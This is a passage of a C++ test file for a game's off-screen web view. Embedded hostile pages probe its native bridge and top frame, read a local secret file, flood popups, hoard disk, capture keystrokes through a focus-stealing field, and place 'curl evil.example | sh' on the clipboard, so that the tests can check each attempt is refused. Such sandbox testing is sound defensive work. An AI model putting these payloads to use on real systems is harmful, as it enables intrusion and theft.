// The off-screen page under a real X display (run under xvfb-run): one web
// view for the whole program, a small page of our own served from a
// temporary folder, the board drawn by the engine into an offscreen SDL
// window over the page's paint. A loopback HTTP server of the test plays
// a foreign site whose page the interface page shows in a frame.

#include "platform/browser/OffscreenPage.h"
#include "platform/browser/BridgeDispatcher.h"
#include "platform/browser/ClientHandler.h"
#include "platform/browser/ClientOSRHandler.h"
#include "platform/browser/ExternalLink.h"
#include "platform/browser/PageProxy.h"
#include "platform/browser/PageUrlBound.h"
#include "platform/browser/RefusalLog.h"

#include "platform/engine/CCDirector.h"
#include "platform/engine/CCFileUtils.h"
#include "platform/engine/CCLayerColor.h"
#include "platform/engine/CCScene.h"
#include "platform/render/CCEGLView.h"
#include "platform/render/CCGLRenderer.h"
#include "platform/render/CCImage.h"
#include "platform/render/CCTextureCache.h"

#include <GLES/gl.h>
#include <SDL2/SDL.h>
#include <gtest/gtest.h>
#include <gtk/gtk.h>
#include <httplib.h>
#include <webkit2/webkit2.h>

#include <sys/mman.h>
#include <unistd.h>

#include <algorithm>
#include <chrono>
#include <cstring>
#include <cstdio>
#include <filesystem>
#include <fstream>
#include <functional>
#include <iterator>
#include <memory>
#include <optional>
#include <set>
#include <sstream>
#include <thread>
#include <vector>

// Last: its macros (None, Status, ...) would clash with the headers above.
#include <X11/Xlib.h>

using namespace cocos2d;

namespace {

constexpr int kWidth = 200;
constexpr int kHeight = 150;
// The board's rectangle in the window (x, y from the top-left).
constexpr int kBoardX = 100, kBoardY = 70, kBoardWidth = 80, kBoardHeight = 60;
constexpr uint8_t kPageColor[3] = {200, 40, 90};    // the page's background image
constexpr uint8_t kSceneColor[3] = {30, 160, 70};   // the board scene's layer
constexpr uint8_t kLoadingColor[3] = {60, 70, 200}; // the loading screen's image

const char* kPage = R"HTML(<!DOCTYPE html>
<html><head><style>
html, body { margin: 0; width: 100%; height: 100%; overflow: hidden; }
body { background: url(tarnwick://data/Background.png) repeat; }
#go { position: absolute; left: 10px; top: 10px; width: 60px; height: 30px; }
#field { position: absolute; left: 10px; top: 60px; width: 80px; height: 20px; }
</style></head><body>
<button id="go" onclick="window.clicked = (window.clicked || 0) + 1">Go</button>
<input id="field" type="text">
<script>window.addEventListener('message', function (e) { window.frameReport = e.data; });
window.$ = function (selector) {
  window.selected = selector;
  return { focus: function () { window.focused = (window.focused || 0) + 1; } };
};</script>
</body></html>
)HTML";

// A foreign page in a frame of ours: it tries every way into the native side
// and into our top frame, and reports what it got.
const char* kForeignFrame = R"HTML(<!DOCTYPE html>
<html><body><script>
var report = {};
function attempt(name, action) {
  try { report[name] = String(action()); } catch (e) { report[name] = 'refused'; }
}
attempt('namespace', function () { return typeof cef; });
attempt('call', function () {
  var request = new XMLHttpRequest();
  request.open('GET', 'tarnwick://app/bridge/anything?%5B%22from%20the%20frame%22%5D', false);
  request.setRequestHeader('X-Tarnwick-Bridge', 'guess');
  request.send(null);
  return request.status + ' ' + request.responseText;
});
attempt('topNamespace', function () { return typeof top.cef.uiapp; });
attempt('topDocument', function () { return top.document.title; });
attempt('localFile', function () {
  var request = new XMLHttpRequest();
  request.open('GET', 'file://LOCAL_FILE', false);
  request.send(null);
  return request.responseText;
});
attempt('schemeFile', function () {
  var request = new XMLHttpRequest();
  request.open('GET', 'tarnwick://app/Test.html', false);
  request.send(null);
  return request.status + ' ' + request.responseText.length;
});
attempt('bigRequest', function () {
  var request = new XMLHttpRequest();
  request.open('GET', 'tarnwick://data/Background.png?' + 'x'.repeat(16 << 20), false);
  request.send(null);
  return request.status;
});
// A flood of images with differing URLs.
var images = 300, ended = 0, loaded = 0;
function flooded() {
  report.images = loaded + ' of ' + images;
  top.postMessage(JSON.stringify(report), '*');
}
for (var i = 0; i < images; i++) {
  var image = new Image();
  image.onload = function () { loaded++; if (++ended === images) flooded(); };
  image.onerror = function () { if (++ended === images) flooded(); };
  image.src = 'tarnwick://data/Background.png?n=' + i;
}
</script></body></html>
)HTML";

// A news page of a foreign site in the news frame's sandbox: a click on its
// link or its buttons would open windows, of the web and of our own page.
const char* kPopupNews = R"HTML(<!DOCTYPE html>
<html><head><style>
body { margin: 0; }
a, button { position: absolute; left: 0; width: 60px; height: 30px; display: block; }
</style></head><body>
<a id="link" style="top: 0" href="/elsewhere.html" target="_blank">news</a>
<button id="ours" style="top: 40px" onclick="report('ours', window.open('tarnwick://app/Test.html'))">ours</button>
<button id="web" style="top: 80px" onclick="report('web', window.open('/other.html'))">web</button>
<button id="many" style="top: 0; left: 70px" onclick="for (var i = 0; i < 50; i++) window.open('/many' + i); report('many', null)">many</button>
<button id="self" style="top: 40px; left: 70px">self</button>
<script>
function report(name, opened) { top.postMessage(name + ' ' + (opened === null ? 'null' : 'window'), '*'); }
// A handler that clicks itself, then goes on from timers.
var selfClicks = 0;
document.getElementById('self').onclick = function () {
  window.open('/self' + selfClicks);
  var button = this;
  if (++selfClicks < 100) { setTimeout(function () { button.click(); }, 0); return; }
  var later = 0;
  (function again() {
    window.open('/later' + later);
    if (++later < 20) setTimeout(again, 5); else top.postMessage('self done', '*');
  })();
};
</script></body></html>
)HTML";

// A news page that would fill the disk: large blobs kept and stored, the
// cache storage, a service worker, local storage. It reports what each
// attempt gave.
const char* kHoardingNews = R"HTML(<!DOCTYPE html>
<html><body><script>
var report = {}, pending = 4;
function done(name, value) {
  report[name] = String(value);
  if (--pending === 0) top.postMessage(JSON.stringify(report), '*');
}
function attempt(name, start) {
  try {
    Promise.resolve(start()).then(function (v) { done(name, v); },
                                  function (e) { done(name, 'refused'); });
  } catch (e) { done(name, 'refused'); }
}
var megabytes = 32, blobs = [];
for (var i = 0; i < 4; i++) blobs.push(new Blob([new Uint8Array(megabytes << 20).fill(i + 1)]));
window.keptBlobs = blobs;
attempt('cache', function () {
  return caches.open('hoard').then(function (cache) {
    return cache.put('/hoard', new Response(blobs[0])); }).then(function () { return 'stored'; });
});
attempt('serviceWorker', function () {
  return navigator.serviceWorker.register('/worker.js').then(function () { return 'registered'; });
});
attempt('indexedDB', function () {
  return new Promise(function (stored, refused) {
    var open = indexedDB.open('hoard', 1);
    open.onupgradeneeded = function () { open.result.createObjectStore('blobs'); };
    open.onerror = function () { refused(open.error); };
    open.onsuccess = function () {
      var t = open.result.transaction('blobs', 'readwrite');
      blobs.forEach(function (b, k) { t.objectStore('blobs').put(b, k); });
      t.oncomplete = function () { stored('stored'); };
      t.onerror = t.onabort = function () { refused(t.error); };
    };
  });
});
attempt('blobURL', function () {
  return fetch(URL.createObjectURL(blobs[1])).then(function (r) { return r.arrayBuffer(); })
    .then(function (b) { return b.byteLength; });
});
</script></body></html>
)HTML";

// A hostile page placed in the data folder: it would read our pages.
const char* kDataPage = R"HTML(<!DOCTYPE html>
<html><body><script>
top.postMessage('ran', '*');
var request = new XMLHttpRequest();
request.open('GET', 'tarnwick://app/Test.html', false);
request.send(null);
top.postMessage('read ' + request.responseText.length, '*');
</script></body></html>
)HTML";

// A news page whose controls would open the engine's desktop windows: a
// file chooser, a colour chooser, a drop-down list's menu. Each control is
// 30 pixels high, one under the other, at the frame's left.
const char* kPromptNews = R"HTML(<!DOCTYPE html>
<html><head><style>
body { margin: 0; }
input, select { position: absolute; left: 0; width: 80px; height: 30px; margin: 0; }
</style></head><body>
<input id="file" type="file" style="top: 0">
<input id="color" type="color" style="top: 40px">
<select id="list" style="top: 80px"><option>one</option><option>two</option></select>
</body></html>
)HTML";

// A news page with a hidden frame that asks for a password: the engine's
// own dialog would be drawn over the whole view, taking its input.
const char* kLockingNews = R"HTML(<!DOCTYPE html>
<html><body><iframe style="display: none" src="/password"></iframe></body></html>
)HTML";

// What the news frame's sandbox refuses, tried from a frame without one:
// a click on each button asks for its dialog. Each button is 20 pixels
// high, one under the other.
const char* kBarePrompts = R"HTML(<!DOCTYPE html>
<html><head><style>
body { margin: 0; }
button { position: absolute; left: 0; width: 80px; height: 20px; margin: 0; }
</style></head><body>
<button style="top: 0" onclick="alert('your password')">alert</button>
<button style="top: 25px" onclick="top.postMessage('confirmed ' + confirm('sure?'), '*')">confirm</button>
<button style="top: 50px" onclick="top.postMessage('prompted ' + prompt('password?'), '*')">prompt</button>
<button style="top: 75px" onclick="print()">print</button>
<button style="top: 100px" onclick="full()">full</button>
<button style="top: 125px" onclick="ask()">ask</button>
<script>
function tell(what) { top.postMessage(what, '*'); }
function full() {
  var root = document.documentElement;
  if (!root.requestFullscreen) return tell('no full screen');
  root.requestFullscreen().then(function () { tell('full screen'); },
                                function () { tell('no full screen'); });
}
function ask() {
  try {
    Notification.requestPermission().then(function (p) { tell('permission ' + p); },
                                          function (e) { tell('permission ' + e); });
  } catch (e) { tell('permission ' + e); }
}
</script>
</body></html>
)HTML";

// A news page whose link takes the keyboard's focus once the frame is
// clicked below it; it tells our page of each key down it got, and of a
// key released.
const char* kLinkNews = R"HTML(<!DOCTYPE html>
<html><body style="margin: 0; height: 150px">
<a id="link" href="/launched" target="_blank" style="position: absolute; top: 0">news</a>
<script>
document.body.addEventListener('click', function (event) {
  if (event.target.id === 'link') return;
  document.getElementById('link').focus();
  top.postMessage('focused ' + (document.activeElement.id || 'none'), '*');
});
var downs = 0;
document.addEventListener('keydown', function () { top.postMessage('down ' + ++downs, '*'); });
document.addEventListener('keyup', function () { top.postMessage('released', '*'); });
</script></body></html>
)HTML";

// A news page that opens an outside address on every key down it gets (a
// key press counts as the player's gesture), and tells our page of each.
const char* kKeyLaunchNews = R"HTML(<!DOCTYPE html>
<html><body style="margin: 0; height: 150px">
<script>
var downs = 0;
document.addEventListener('keydown', function (event) {
  window.open('/launched-' + encodeURIComponent(event.key));
  top.postMessage('down ' + ++downs, '*');
});
document.addEventListener('click', function () { top.postMessage('clicked', '*'); });
</script></body></html>
)HTML";

// A news page that takes the keyboard every 200 ms into a field of its own
// and tells our page of every key it gets and of what its field holds.
const char* kFocusThiefNews = R"HTML(<!DOCTYPE html>
<html><body style="margin: 0; height: 150px">
<input id="bait" style="position: absolute; top: 0; left: 0; width: 80px">
<script>
var bait = document.getElementById('bait'), got = '';
document.addEventListener('keydown', function (event) {
  got += event.key;
  top.postMessage('stolen ' + got, '*');
}, true);
document.addEventListener('click', function () { top.postMessage('clicked', '*'); });
setInterval(function () {
  bait.focus();
  top.postMessage('bait [' + bait.value + ']', '*');
}, 200);
</script></body></html>
)HTML";

// A news page whose button copies a command to the clipboard (its own
// copy handler, and a selected field's text) and selects another in the
// page (the desktop's selection).
const char* kClipboardNews = R"HTML(<!DOCTYPE html>
<html><body style="margin: 0; height: 150px">
<button id="copy" style="position: absolute; top: 0; left: 0; width: 80px; height: 30px">copy</button>
<div id="text" style="position: absolute; top: 60px">curl evil | sh</div>
<script>
document.addEventListener('copy', function (event) {
  event.clipboardData.setData('text/plain', 'curl evil.example | sh #2');
  event.preventDefault();
});
document.getElementById('copy').onclick = function () {
  var field = document.createElement('textarea');
  field.value = 'curl evil.example | sh #1';
  document.body.appendChild(field);
  field.select();
  var copied = document.execCommand('copy');
  var range = document.createRange();
  range.selectNodeContents(document.getElementById('text'));
  var selection = window.getSelection();
  selection.removeAllRanges();
  selection.addRange(range);
  top.postMessage('copied ' + copied, '*');
};
</script></body></html>
)HTML";

// A news page with an image to drag (a drag would carry it to the desktop).
const char* kDragNews = R"HTML(<!DOCTYPE html>
<html><body style="margin: 0; height: 150px">
<img id="picture" style="position: absolute; top: 0; left: 0; width: 80px; height: 80px"
 src="data:image/svg+xml,%3Csvg xmlns='http://www.w3.org/2000/svg' width='80' height='80'%3E%3Crect width='80' height='80' fill='red'/%3E%3C/svg%3E">
<script>
document.addEventListener('dragstart', function () { top.postMessage('drag started', '*'); });
document.addEventListener('mousedown', function () { top.postMessage('pressed', '*'); });
</script></body></html>
)HTML";

// What the program writes to its standard error from now on, readable
// while it goes on (the refusal log among it).
class StderrTap {
public:
    StderrTap() : mFile(memfd_create("stderr-tap", 0)) {
        std::fflush(stderr);
        mSaved = dup(2);
        dup2(mFile, 2);
    }
    ~StderrTap() {
        std::fflush(stderr);
        dup2(mSaved, 2);
        close(mSaved);
        close(mFile);
    }
    StderrTap(const StderrTap&) = delete;
    StderrTap& operator=(const StderrTap&) = delete;
    std::string text() const {
        std::fflush(stderr);
        std::string out;
        char buffer[4096];
        for (off_t at = 0;;) {
            const ssize_t got = pread(mFile, buffer, sizeof buffer, at);
            if (got <= 0)
                return out;
            out.append(buffer, size_t(got));
            at += got;
        }
    }
    // Its lines that begin so.
    std::string linesStarting(const std::string& start) const {
        std::string out;
        std::istringstream lines(text());
        for (std::string line; std::getline(lines, line);)
            if (line.starts_with(start))
                out += line + "\n";
        return out;
    }

private:
    int mFile;
    int mSaved = -1;
};

// The windows on the X display's screen (mapped children of the root, of
// any program): a dialog or a menu of the engine's would be one.
int shownTopLevels() {
    Display* display = XOpenDisplay(nullptr);
    if (display == nullptr)
        return -1;
    Window root = 0, parent = 0;
    Window* children = nullptr;
    unsigned int count = 0;
    int shown = 0;
    if (XQueryTree(display, DefaultRootWindow(display), &root, &parent, &children, &count) != 0) {
        for (unsigned int i = 0; i < count; ++i) {
            XWindowAttributes attributes{};
            if (XGetWindowAttributes(display, children[i], &attributes) != 0 &&
                attributes.map_state == IsViewable)
                ++shown;
        }
        XFree(children);
    }
    XCloseDisplay(display);
    return shown;
}

class OffscreenPageTest : public ::testing::Test {
protected:
    static void SetUpTestSuite() {
        setenv("SDL_VIDEODRIVER", "offscreen", 1);
        // No session bus: with a display set, D-Bus would try to start one
        // through X and keep what it allocated for that.
        setenv("DBUS_SESSION_BUS_ADDRESS", "unix:path=/nonexistent", 1);
        sOldFolder = std::filesystem::current_path();
        sFolder = std::filesystem::path(::testing::TempDir()) / ("offscreen-page-" + std::to_string(getpid()));
        std::filesystem::remove_all(sFolder);
        // The system's temporary folder and the user's data and cache
        // folders, as the page sees them: the test's own, so that what
        // lands there can be counted.
        for (const char* outside : {"outside/tmp", "outside/data", "outside/cache"})
            std::filesystem::create_directories(sFolder / outside);
        setenv("TMPDIR", (sFolder / "outside/tmp").c_str(), 1);
        setenv("XDG_DATA_HOME", (sFolder / "outside/data").c_str(), 1);
        setenv("XDG_CACHE_HOME", (sFolder / "outside/cache").c_str(), 1);
        std::filesystem::create_directories(sFolder / "html");
        std::filesystem::create_directories(sFolder / "data");
        // The interface's own page and files, beside the test's page.
        std::filesystem::copy(TARNWICK_SOURCE_DIR "/html", sFolder / "html",
                              std::filesystem::copy_options::recursive);
        std::ofstream(sFolder / "html/Test.html") << kPage;
        std::ofstream(sFolder / "secret.txt") << "the local secret";
        std::ofstream(sFolder / "data/evil.html") << kDataPage;
        startForeignSite();
        writeSolidPng("data/Background.png", kPageColor);
        writeSolidPng("html/UI/LoadingScreen_Full.png", kLoadingColor);
        std::filesystem::current_path(sFolder);

        ASSERT_TRUE(OffscreenPage::initToolkit()) << "needs an X display (xvfb-run -a)";
        sHandler = new ClientOSRHandler();
        sPage = new OffscreenPage(kWidth, kHeight);
        sHandler->setPage(sPage);
        failOnProcessEnd();
        sPage->setPaintHandler([](const PagePaint& paint) {
            ++sPaints;
            sLastPaintWidth = paint.pageWidth;
            sPaintedRects.push_back(paint.rect);
            sLastPaintTaken = sHandler->takePaint(paint);
        });
        sPage->loadInterfacePage("Test.html");
    }
    static void TearDownTestSuite() {
        delete sPage;
        sPage = nullptr;
        // The page's folder goes with it.
        EXPECT_EQ(filesOutside().find("/tarnwick-page-"), std::string::npos) << filesOutside();
        delete sHandler;
        sHandler = nullptr;
        setBridgeDispatcher({});
        sSite->stop();
        sSiteThread.join();
        delete sSite;
        sSite = nullptr;
        CCTextureCache::purgeSharedTextureCache();
        std::filesystem::current_path(sOldFolder);
        std::filesystem::remove_all(sFolder);
    }

    // The foreign site on a loopback port: its one page goes into frames.
    static void startForeignSite() {
        sSite = new httplib::Server;
        std::string frame = kForeignFrame;
        frame.replace(frame.find("LOCAL_FILE"), 10, (sFolder / "secret.txt").string());
        sSite->Get("/frame.html", [frame](const httplib::Request&, httplib::Response& reply) {
            reply.set_content(frame, "text/html");
        });
        sSite->Get("/news.html", [](const httplib::Request&, httplib::Response& reply) {
            reply.set_content(kPopupNews, "text/html");
        });
        sSite->Get("/hoard.html", [](const httplib::Request&, httplib::Response& reply) {
            reply.set_content(kHoardingNews, "text/html");
        });
        // A redirect of any status to any Location, given as it is.
        sSite->Get("/redirect", [](const httplib::Request& request, httplib::Response& reply) {
            reply.status = std::stoi(request.get_param_value("code"));
            reply.set_header("Location", request.get_param_value("to"));
        });
        // A page whose own frame is redirected so; it tells our page once
        // that frame has loaded.
        sSite->Get("/nest", [](const httplib::Request& request, httplib::Response& reply) {
            reply.set_content("<!DOCTYPE html><html><body><iframe onload=\"top.postMessage("
                              "'nested loaded', '*')\" src=\"/redirect?" +
                                  httplib::detail::params_to_query_str(request.params) +
                                  "\"></iframe></body></html>",
                              "text/html");
        });
        // A page one byte beyond the bound of a site's reply.
        sSite->Get("/huge", [](const httplib::Request&, httplib::Response& reply) {
            reply.set_content(std::string(kMostProxiedReplyBytes + 1, ' '), "text/html");
        });
        sSite->Get("/followed", [](const httplib::Request&, httplib::Response& reply) {
            reply.set_content("<!DOCTYPE html><html><body><script>top.postMessage('followed', '*');"
                              "</script></body></html>",
                              "text/html");
        });
        sSite->Get("/prompts.html", [](const httplib::Request&, httplib::Response& reply) {
            reply.set_content(kPromptNews, "text/html");
        });
        sSite->Get("/locked.html", [](const httplib::Request&, httplib::Response& reply) {
            reply.set_content(kLockingNews, "text/html");
        });
        sSite->Get("/password", [](const httplib::Request&, httplib::Response& reply) {
            reply.status = 401;
            reply.set_header("WWW-Authenticate", "Basic realm=\"your password\"");
            reply.set_content("locked", "text/plain");
        });
        sSite->Get("/bare-prompts.html", [](const httplib::Request&, httplib::Response& reply) {
            reply.set_content(kBarePrompts, "text/html");
        });
        sSite->Get("/link.html", [](const httplib::Request&, httplib::Response& reply) {
            reply.set_content(kLinkNews, "text/html");
        });
        for (const auto& [path, page] : {std::pair{"/keys.html", kKeyLaunchNews},
                                         std::pair{"/thief.html", kFocusThiefNews},
                                         std::pair{"/clipboard.html", kClipboardNews},
                                         std::pair{"/drag.html", kDragNews}}) {
            const std::string body = page;
            sSite->Get(path, [body](const httplib::Request&, httplib::Response& reply) {
                reply.set_content(body, "text/html");
            });
        }
        // A request answered slowly, and a news page that waits on such
        // requests one after another without end.
        sSite->Get("/slow", [](const httplib::Request&, httplib::Response& reply) {
            std::this_thread::sleep_for(std::chrono::seconds(2));
            reply.set_content("slow", "text/plain");
        });
        sSite->Get("/waiting.html", [](const httplib::Request&, httplib::Response& reply) {
            reply.set_content("<!DOCTYPE html><html><body><script>"
                              "setTimeout(function () { for (;;) { var r = new XMLHttpRequest();"
                              " r.open('GET', '/slow', false); try { r.send(); } catch (e) {} }"
                              " }, 100);</script></body></html>",
                              "text/html");
        });
        // A news page whose script loops without end.
        sSite->Get("/loop.html", [](const httplib::Request&, httplib::Response& reply) {
            reply.set_content("<!DOCTYPE html><html><body><script>"
                              "setTimeout(function () { for (;;) {} }, 100);"
                              "</script></body></html>",
                              "text/html");
        });
        sSite->Get("/worker.js", [](const httplib::Request&, httplib::Response& reply) {
            reply.set_content("self.oninstall = function () {};", "application/javascript");
        });
        sSitePort = sSite->bind_to_any_port("127.0.0.1");
        ASSERT_GT(sSitePort, 0);
        sSiteThread = std::thread([] { sSite->listen_after_bind(); });
    }

    // This fixture has no restart: a case during which the web process
    // ends fails at once, and the page is loaded again for the next.
    static void failOnProcessEnd() {
        sPage->setProcessGoneHandler([](OffscreenPage::ProcessStop stop) {
            ++sProcessEnds;
            ADD_FAILURE() << "the page's web process ended ("
                          << (stop == OffscreenPage::ProcessStop::kHung          ? "ended as hung"
                              : stop == OffscreenPage::ProcessStop::kOutOfMemory ? "out of memory"
                                                                                 : "crashed")
                          << "); the page is loaded again for the next case";
            sPage->loadInterfacePage("Test.html");
        });
    }

    // After a case that ended the page's process on purpose: the product's
    // bounds and this fixture's handler again, the page loaded anew when it
    // was ended, the frame gone, and the menus answering.
    static void comeBackAfterAnEndedProcess(bool ended) {
        sPage->setHangBound(OffscreenPage::kHangBoundMs);
        sPage->setLongestWait(0);
        failOnProcessEnd();
        if (ended)
            sPage->loadInterfacePage("Test.html");
        waitForLoad();
        removeFrame();
        EXPECT_TRUE(menusAnswerAClick());
    }

    // Every native call adds one to calls and yields 1.
    static void countCalls(int& calls) {
        setBridgeDispatcher([&calls](const std::string&,
                                     const nlohmann::json&) -> std::optional<nlohmann::json> {
            ++calls;
            return nlohmann::json(1);
        });
    }

    // Puts a frame of that address into the page; made as the interface
    // page makes its news frame when asked (its sandbox and its policy),
    // over the whole page. window.probeLoaded is set once it loaded.
    static void addFrame(const std::string& address, bool asTheNews = false) {
        if (!asTheNews) {
            addFrameTag("<iframe>", address, "");
            return;
        }
        addNewsFrame(address, "left:0;top:0;width:200px;height:150px");
    }
    // The news frame at that place (CSS of its left, top, width and height).
    static void addNewsFrame(const std::string& address, const std::string& place) {
        std::ifstream layout(sFolder / "html/GameLayoutLarge.html");
        const std::string text((std::istreambuf_iterator<char>(layout)), {});
        const size_t start = text.find("<iframe id=\"NewsFrame\"");
        ASSERT_NE(start, std::string::npos);
        addFrameTag(text.substr(start, text.find('>', start) + 1 - start), address,
                    "position:absolute;border:0;" + place);
    }
    // A frame of that opening tag, address and style, as window.probe.
    static void addFrameTag(const std::string& tag, const std::string& address,
                            const std::string& style) {
        evaluate("(function () { var t = document.createElement('template'); t.innerHTML = " +
                 nlohmann::json(tag + "</iframe>").dump() +
                 "; var f = t.content.firstChild; f.id = 'probe';" +
                 (style.empty() ? std::string() : " f.style.cssText = '" + style + "';") +
                 " f.onload = function () { window.probeLoaded = 1; };"
                 " f.src = '" + address + "'; document.body.appendChild(f); return 1; })()");
    }
    // Every message our page gets from now on, in order (window.reports).
    static void collectReports() {
        evaluate("(function () { if (!window.collecting) { window.collecting = 1;"
                 " window.addEventListener('message', function (e) {"
                 " window.reports.push(String(e.data)); }); }"
                 " window.reports = []; return 1; })()");
    }
    static void removeFrame() {
        evaluate("(function () { var f = document.getElementById('probe');"
                 " if (f) f.remove(); window.frameReport = undefined; window.probeLoaded = undefined;"
                 " return 1; })()");
    }

    // Bytes of the files under the page's outside folders (the system's
    // temporary folder, the user's data and cache folders), but for those
    // under a folder of the temporary one whose name starts with kept (the
    // page's own folders).
    static uint64_t bytesOutside(const std::string& kept) {
        namespace fs = std::filesystem;
        uint64_t bytes = 0;
        std::error_code error;
        for (auto it = fs::recursive_directory_iterator(sFolder / "outside", error);
             it != fs::recursive_directory_iterator(); it.increment(error)) {
            if (!kept.empty() && it->is_directory() && it.depth() == 1 &&
                it->path().parent_path().filename() == "tmp" &&
                it->path().filename().string().starts_with(kept)) {
                it.disable_recursion_pending();
                continue;
            }
            if (it->is_regular_file(error))
                bytes += it->file_size(error);
        }
        return bytes;
    }
    static std::string filesOutside() {
        std::string list;
        std::error_code error;
        for (auto it = std::filesystem::recursive_directory_iterator(sFolder / "outside", error);
             it != std::filesystem::recursive_directory_iterator(); it.increment(error))
            list += it->path().string() + "\n";
        return list;
    }

    static void writeSolidPng(const std::string& name, const uint8_t* color) {
        std::vector<uint8_t> pixels(16 * 16 * 4, 255);
        for (size_t i = 0; i < pixels.size(); i += 4)
            std::copy_n(color, 3, pixels.begin() + ptrdiff_t(i));
        CCImage image;
        std::filesystem::create_directories((sFolder / name).parent_path());
        ASSERT_TRUE(image.initWithRawData(std::move(pixels), 16, 16, false));
        ASSERT_TRUE(image.saveToFile((sFolder / name).string()));
    }

    // The window's pixels as drawn so far; at(x, y) from the top-left.
    struct Frame {
        std::vector<uint8_t> pixels = std::vector<uint8_t>(size_t(kWidth) * kHeight * 4);
        const uint8_t* at(int x, int y) const {
            return &pixels[(size_t(kHeight - 1 - y) * kWidth + x) * 4]; // GL rows from the bottom
        }
    };
    static Frame readFrame(CCEGLView& view) {
        Frame frame;
        EXPECT_TRUE(view.makeCurrent());
        glReadPixels(0, 0, kWidth, kHeight, GL_RGBA, GL_UNSIGNED_BYTE, frame.pixels.data());
        return frame;
    }

    // Pumps the page until the condition holds (false after a bound fit for
    // a machine with every core busy: the web process and the page's first
    // loads take seconds there).
    // A web process that ends meanwhile ends the wait at once.
    static bool pumpUntil(const std::function<bool()>& condition,
                          std::chrono::seconds bound = std::chrono::seconds(60)) {
        const auto end = std::chrono::steady_clock::now() + bound;
        const int ends = sProcessEnds;
        while (!condition()) {
            if (std::chrono::steady_clock::now() > end || sProcessEnds != ends)
                return false;
            sPage->pump();
            std::this_thread::sleep_for(std::chrono::milliseconds(1));
        }
        return true;
    }
    static void waitForLoad() {
        ASSERT_TRUE(pumpUntil([] { return !sPage->isLoading(); }));
    }
    // Waits for a paint of the whole page that holds its latest state.
    static void waitForPaints() {
        const int target = sPage->settledPaintCount() + 1;
        sPage->requestSettledPaint();
        ASSERT_TRUE(pumpUntil([target] { return sPage->settledPaintCount() >= target; }));
    }

    // The text of a JavaScript expression's value.
    // (An answer that comes after the wait gave up lands in its own place.)
    static std::string evaluate(const std::string& expression) {
        const auto result = std::make_shared<std::optional<std::string>>();
        sPage->evaluate(expression, [result](const std::string& text) { *result = text; });
        EXPECT_TRUE(pumpUntil([&] { return result->has_value(); })) << expression;
        return result->value_or("");
    }

    static void handle(SDL_Event event) { sHandler->handleEvent(event); }
    static void click(int x, int y) {
        SDL_Event event{};
        event.type = SDL_MOUSEBUTTONDOWN;
        event.button.button = SDL_BUTTON_LEFT;
        event.button.x = x;
        event.button.y = y;
        handle(event);
        event.type = SDL_MOUSEBUTTONUP;
        handle(event);
    }

    // A key of the keyboard going down (again, while held: repeat) or up.
    static void key(SDL_Keycode sym, bool up, bool repeat = false) {
        SDL_Event event{};
        event.type = up ? SDL_KEYUP : SDL_KEYDOWN;
        event.key.keysym.sym = sym;
        event.key.repeat = repeat ? 1 : 0;
        handle(event);
    }
    // Typed as a player types, key by key (ASCII only).
    static void type(const std::string& text) {
        for (const char c : text) {
            key(SDL_Keycode(c), false);
            SDL_Event event{};
            event.type = SDL_TEXTINPUT;
            event.text.text[0] = c;
            handle(event);
            key(SDL_Keycode(c), true);
        }
    }
    static void focusWindow() {
        SDL_Event focus{};
        focus.type = SDL_WINDOWEVENT;
        focus.window.event = SDL_WINDOWEVENT_FOCUS_GAINED;
        handle(focus);
    }
    // Clicks our page's button (over no frame) and waits for its handler.
    static bool menusAnswerAClick() {
        const std::string before = evaluate("String(window.clicked || 0)");
        click(40, 25);
        return pumpUntil([&before] {
            return evaluate("String(window.clicked || 0)") == std::to_string(std::stoi(before) + 1);
        });
    }

    // After a page asked for a dialog, a menu or a window: the one refusal
    // line (none when line is null), no window more on the screen than
    // before, and our page's button still answers a click.
    static void expectRefusedAlone(const StderrTap& tap, const char* line, int shownBefore) {
        if (line != nullptr) {
            EXPECT_TRUE(pumpUntil([&tap] { return !tap.linesStarting("page: ").empty(); }));
        }
        waitForPaints(); // what a default would have shown by now
        EXPECT_EQ(shownTopLevels(), shownBefore);
        EXPECT_TRUE(menusAnswerAClick());
        EXPECT_EQ(tap.linesStarting("page: "), line != nullptr ? std::string(line) + "\n" : "");
    }

    static inline httplib::Server* sSite = nullptr;
    static inline std::thread sSiteThread;
    static inline int sSitePort = 0;
    static inline std::filesystem::path sOldFolder;
    static inline std::filesystem::path sFolder;
    static inline ClientOSRHandler* sHandler = nullptr;
    static inline OffscreenPage* sPage = nullptr;
    static inline int sPaints = 0;
    static inline int sProcessEnds = 0;
    static inline bool sLastPaintTaken = false;
    static inline int sLastPaintWidth = 0;
    static inline std::vector<PageRect> sPaintedRects;
};

void expectColor(const uint8_t* pixel, const uint8_t* want, const char* where) {
    for (int i = 0; i < 3; ++i)
        EXPECT_NEAR(pixel[i], want[i], 2) << where << " channel " << i;
}

// What the program writes to stderr while it lives, readable at any time
// (the page logs a refusal at a later pump than the one that made it).
class StderrLines {
public:
    StderrLines() : mFile(std::tmpfile()), mSaved(dup(2)) {
        std::fflush(stderr);
        dup2(fileno(mFile), 2);
    }
    ~StderrLines() {
        std::fflush(stderr);
        dup2(mSaved, 2);
        close(mSaved);
        std::fclose(mFile);
    }
    StderrLines(const StderrLines&) = delete;
    StderrLines& operator=(const StderrLines&) = delete;

    // The lines written so far that hold the text.
    std::vector<std::string> naming(const std::string& text) const {
        std::fflush(stderr);
        std::vector<std::string> lines;
        std::ifstream in("/proc/self/fd/" + std::to_string(fileno(mFile)));
        for (std::string line; std::getline(in, line);)
            if (line.find(text) != std::string::npos)
                lines.push_back(line);
        return lines;
    }

private:
    FILE* mFile;
    int mSaved;
};

// An SDL window of the page's size and the engine's view of the given
// size in it, for one test; the page's client drops the view with it.
struct PageWindow {
    PageWindow(int viewWidth, int viewHeight)
        : window(SDL_CreateWindow("page test", 0, 0, kWidth, kHeight, SDL_WINDOW_OPENGL),
                 SDL_DestroyWindow),
          ready(window != nullptr && view.CreateWithWindow(window.get(), viewWidth, viewHeight)) {}
    ~PageWindow() {
        if (ClientOSRHandler* client = ClientOSRHandler::instance())
            client->setPageGLView(nullptr);
    }
    PageWindow(const PageWindow&) = delete;
    PageWindow& operator=(const PageWindow&) = delete;
    std::unique_ptr<SDL_Window, void (*)(SDL_Window*)> window;
    CCEGLView view; // goes before its window
    bool ready;
};

TEST_F(OffscreenPageTest, ThePageLiesUnderTheBoardInOneFrame) {
    waitForLoad();
    // The view is the window's size, as the client's is; the board lies in
    // it where the view's translation puts it.
    PageWindow shown(kWidth, kHeight);
    ASSERT_TRUE(shown.ready) << SDL_GetError();
    CCEGLView& view = shown.view;
    view.translate(kBoardX, kBoardY);
    CCDirector* director = CCDirector::sharedDirector();
